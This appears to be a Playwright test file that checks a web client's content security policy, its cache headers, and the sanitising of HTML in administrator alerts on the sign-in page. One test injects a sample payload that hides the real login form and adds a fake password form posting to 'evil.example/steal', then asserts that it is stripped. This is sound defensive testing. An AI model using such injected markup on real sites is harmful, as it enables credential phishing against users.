import { expect, test, type Page } from '@playwright/test'
import { admin, registerThroughService, signInThroughPage } from './support.ts'

/** Collects every content-security-policy refusal the page reports, from the console and as events. */
async function recordPolicyViolations(page: Page): Promise<string[]> {
  const violations: string[] = []
  page.on('console', (message) => {
    if (/Content Security Policy/i.test(message.text())) violations.push(message.text())
  })
  // The exposed function carries text from the page back to the test process. The init script runs
  // in every new document before the page's own scripts, so each later goto is covered.
  await page.exposeFunction('reportPolicyViolation', (text: string) => violations.push(text))
  await page.addInitScript(() => {
    document.addEventListener('securitypolicyviolation', (event) => {
      const report = (window as unknown as { reportPolicyViolation: (text: string) => void }).reportPolicyViolation
      report(`${event.violatedDirective} refused ${event.blockedURI}`)
    })
  })
  return violations
}

test.describe('the client under its content security policy', () => {
  test('shows registration, signs in and shows home without a single refusal', async ({ page, request }) => {
    const violations = await recordPolicyViolations(page)
    const user = await registerThroughService(request, 'csp')

    const host = await page.goto('/login')
    // Playwright gives header names in lower case. A missing header becomes an empty string, which
    // fails the checks below with a readable message.
    const policy = host?.headers()['content-security-policy'] ?? ''
    expect(policy).toContain("frame-ancestors 'none'")
    expect(policy).toContain("script-src 'self'")

    await page.goto('/register')
    await expect(page.locator('#register')).toBeVisible()
    // Opening the time zone list puts its overlay under the policy as well.
    await page.locator('#defaultTimezoneID').click({ force: true })

    await signInThroughPage(page, user)
    await expect(page.locator('#app')).toContainText(/Upcoming|Welcome/)
    // The shell's timers and the home lists have loaded by now; any refusal would have been reported.
    await page.waitForLoadState('networkidle')
    expect(violations).toEqual([])
  })

  test('operation answers are not to be stored', async ({ request }) => {
    const answer = await request.get('/api/utility/havetutorials')
    expect(answer.headers()['cache-control']).toBe('no-store')
    expect(answer.headers()['x-content-type-options']).toBe('nosniff')
  })
})

test.describe('markup of the service on the sign-in page', () => {
  test('an alert shows its formatting and links but cannot draw a form of its own', async ({ page }) => {
    const posted = admin(
      'alert',
      'add',
      '<b>Session expired</b>: sign in again<style>#login { display: none }</style>' +
        '<form action="https://evil.example/steal" method="post"><input type="password" name="password" placeholder="Password"><button>Confirm</button></form>' +
        ' <a href="https://status.example.com/" target="_self">status page</a>',
    )
    const alertId = /Alert (\d+) added/.exec(posted)?.[1]
    expect(alertId, posted).toBeTruthy()
    try {
      for (const viewport of [{ width: 1280, height: 800 }, { width: 390, height: 844 }]) {
        await page.setViewportSize(viewport)
        await page.goto('/login')
        const alert = page.locator('.system-alert', { hasText: 'Session expired' })
        await expect(alert).toBeVisible()
        await expect(alert.locator('b')).toHaveText('Session expired')
        await expect(alert.locator('form, input, button, style')).toHaveCount(0)
        await expect(alert.getByRole('link', { name: 'status page' })).toHaveAttribute('rel', 'noopener noreferrer')
        await expect(alert.getByRole('link', { name: 'status page' })).toHaveAttribute('target', '_blank')
        // The page's own form is the only one, and it shows.
        await expect(page.locator('input[type="password"]')).toHaveCount(1)
        await expect(page.locator('#login')).toBeVisible()
        await page.screenshot({ path: test.info().outputPath(`login-alert-${viewport.width}.png`) })
      }
    } finally {
      admin('alert', 'retire', alertId ?? '0')
    }
  })
})
